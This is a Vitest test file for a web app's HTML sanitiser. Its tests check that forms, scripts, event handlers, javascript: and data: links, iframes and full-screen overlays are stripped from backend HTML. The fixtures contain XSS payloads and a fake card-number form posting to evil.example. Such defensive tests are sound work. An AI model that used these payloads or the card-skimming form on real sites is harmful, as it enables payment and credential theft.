// @vitest-environment jsdom
// Backend HTML keeps only text formatting: whatever else it holds comes out as text or not at all.
import { describe, expect, it } from 'vitest';
import { sanitizeHtml, sanitizeHtmlFragment } from './safe_html';

describe('the one sanitiser configuration', () => {
  it.each([
    [
      'a form with a card-number field posting to another host',
      '<form action="https://evil.example/steal" method="post">מספר כרטיס<input name="card" autocomplete="cc-number"><button>שלם</button></form>',
      'מספר כרטיסשלם',
    ],
    ['an input on its own', 'קוד <input type="password" name="otp"> כאן', 'קוד  כאן'],
    ['a select and a textarea', '<select><option>1</option></select><textarea>x</textarea>', '1x'],
    ['a style sheet', '<style>body{display:none}</style>טקסט', 'טקסט'],
    ['a style attribute', '<p style="color:red;font-size:90px">טקסט</p>', '<p>טקסט</p>'],
    [
      'a fixed full-screen layer',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">זכית!</div>',
      '<div>זכית!</div>',
    ],
    ['absolute positioning', '<span style="position:absolute;top:0;left:0">מעל</span>', 'מעל'],
    ['a javascript: link', '<a href="javascript:alert(1)">לחצו</a>', '<a>לחצו</a>'],
    ['a data link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">לחצו</a>', '<a>לחצו</a>'],
    ['a relative link into the app', '<a href="/Pages">לחצו</a>', '<a>לחצו</a>'],
    ['an SVG with handlers', '<svg onload="alert(1)"><circle r="5" onclick="alert(2)"/></svg>אחרי', 'אחרי'],
    ['a picture with an error handler', '<img src="x" onerror="alert(1)">תמונה', 'תמונה'],
    ['a frame', '<iframe src="https://evil.example/"></iframe>שם', 'שם'],
    ['a script', '<script>alert(1)</script>שקט', 'שקט'],
    ["the app's own class names and ids", '<p class="MuiBackdrop-root" id="root">טקסט</p>', '<p>טקסט</p>'],
    ['a handler on formatting', '<b onmouseover="alert(1)">מודגש</b>', '<b>מודגש</b>'],
  ])('%s comes out as text or plain formatting', (_what, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  it('keeps paragraphs, line breaks, bold, italic and lists', () => {
    // Each tag here is on the allowed list and has no attributes, so the output must equal the
    // input exactly.
    const html = '<p><b>חריף</b> <strong>מאוד</strong><br><i>עם</i> <em>שום</em></p><ul><li>א</li></ul><ol><li>ב</li></ol>';
    expect(sanitizeHtml(html)).toBe(html);
  });

  it('keeps an http(s) link and opens it outside the app', () => {
    // The link arrives with its own target and rel, which are not allowed attributes and are
    // dropped. The hook then sets new ones after the attributes have been cleaned; set any
    // earlier, they would be stripped as well.
    const fragment = sanitizeHtmlFragment('<a href="https://example.com/menu" target="_self" rel="opener">תפריט</a>');
    const link = fragment.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://example.com/menu');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps bold that is written as a style, without the style', () => {
    // the extras text of a cart line heads each group this way
    expect(sanitizeHtml('<div style="font-weight: bold;">תוספות:</div>\nגבינה<br>זיתים')).toBe(
      '<div><b>תוספות:</b></div>\nגבינה<br>זיתים',
    );
  });

  it('cleans what sits inside a bold block too', () => {
    // The weight 700 counts as bold, so the form is moved into the new <b> in the middle of the
    // walk. The result shows that moved nodes are still cleaned: the form leaves its text and the
    // input goes.
    expect(sanitizeHtml('<div style="font-weight:700;position:fixed"><form><input>שם</form></div>')).toBe('<div><b>שם</b></div>');
  });
});
